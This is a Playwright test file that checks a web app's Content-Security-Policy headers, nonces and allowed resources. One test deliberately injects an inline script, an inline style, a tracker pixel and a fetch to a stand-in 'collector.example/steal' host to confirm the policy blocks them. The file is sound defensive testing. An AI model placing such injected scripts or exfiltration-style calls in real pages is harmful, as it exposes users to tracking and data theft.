import { test, expect } from './support/fixtures';
import { openSignedIn } from './support/session';

// The app runs under its Content-Security-Policy (the demo server's header and the built
// page's meta tag). Every journey fails on a violation (the shared fixtures listen for them);
// this one shows that the policy is there, lets through what the app uses and stops the rest.
test.describe('content security policy', () => {
  test('the page carries one policy as header and meta tag, with a fresh nonce each time', async ({
    page,
    request,
  }) => {
    const answers = await Promise.all([request.get('/'), request.get('/')]);
    const nonces = await Promise.all(
      answers.map(async (answer) => {
        const header = answer.headers()['content-security-policy'];
        expect(header).toMatch(/frame-ancestors 'self'$/);
        expect(answer.headers()['x-content-type-options']).toBe('nosniff');
        expect(answer.headers()['referrer-policy']).toBe('strict-origin-when-cross-origin');
        const meta = /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(
          await answer.text(),
        )?.[1];
        expect(`${meta}; frame-ancestors 'self'`).toBe(header);
        return /'nonce-([^']+)'/.exec(header)?.[1];
      }),
    );
    expect(nonces[0]).toBeTruthy();
    expect(nonces[0]).not.toBe(nonces[1]);

    await page.context().grantPermissions(['geolocation']);
    await page.goto('/');
    await expect(page.locator('[data-route="/auth"]')).toBeVisible();
  });

  test('a signed-in app, its socket, legal pages, video embed, pictures and tiles run without a violation', async ({
    page,
    server,
  }) => {
    await openSignedIn(page, server);
    // What the policy allows: the socket.io WebSocket to the page's origin, the legal page in
    // a sandboxed frame, the privacy-enhanced video embed, picked pictures (data: and blob:),
    // the map tiles.
    const socketOpened = await page.evaluate(async () => {
      const ws = new WebSocket(
        `${location.origin.replace(/^http/, 'ws')}/socket.io/?EIO=4&transport=websocket`,
      );
      const opened = await new Promise<boolean>((done) => {
        ws.onopen = () => done(true);
        ws.onerror = () => done(false);
      });
      ws.close();
      const frame = document.createElement('iframe');
      frame.setAttribute('sandbox', '');
      frame.src = 'assets/pages/terms.html';
      const loaded = new Promise((done) => (frame.onload = done));
      document.body.append(frame);
      await loaded;
      const video = document.createElement('iframe');
      video.src = 'https://www.youtube-nocookie.com/embed/aqz-KE-bpKQ';
      document.body.append(video);
      const blob = URL.createObjectURL(new Blob(['x'], { type: 'image/png' }));
      for (const src of [
        blob,
        'data:image/gif;base64,R0lGODlhAQABAAAAACw=',
        'https://a.basemaps.cartocdn.com/dark_all/1/0/0.png',
        'https://tile.openstreetmap.org/1/0/0.png',
      ]) {
        const img = new Image();
        img.src = src;
        document.body.append(img);
      }
      await fetch(blob);
      return opened;
    });
    expect(socketOpened).toBe(true);
    await page.waitForTimeout(300);
  });

  test('stops inline scripts and styles, foreign images, frames and connections', async ({
    page,
    cspViolations,
  }) => {
    await page.context().grantPermissions(['geolocation']);
    await page.goto('/');
    await expect(page.locator('[data-route="/auth"]')).toBeVisible();
    const ran = await page.evaluate(async () => {
      const w = window as unknown as { injected?: boolean };
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.append(script);
      const style = document.createElement('style');
      style.textContent = 'body { display: none }';
      document.head.append(style);
      const img = new Image();
      img.src = 'https://tracker.example/pixel.png';
      document.body.append(img);
      const frame = document.createElement('iframe');
      frame.src = 'https://www.youtube.com/embed/aqz-KE-bpKQ';
      document.body.append(frame);
      await fetch('https://collector.example/steal').catch(() => undefined);
      return w.injected === true;
    });
    expect(ran).toBe(false);
    await expect(page.locator('body')).toBeVisible();
    await expect
      .poll(() =>
        cspViolations
          .filter((v) => / blocked /.test(v)) // the events; the console repeats them in prose
          .map((v) => v.split(' ')[0])
          .sort(),
      )
      .toEqual(['connect-src', 'frame-src', 'img-src', 'script-src-elem', 'style-src-elem']);
    // Seen and expected: the shared check at the end of the journey must not count them.
    cspViolations.splice(0);
  });
});
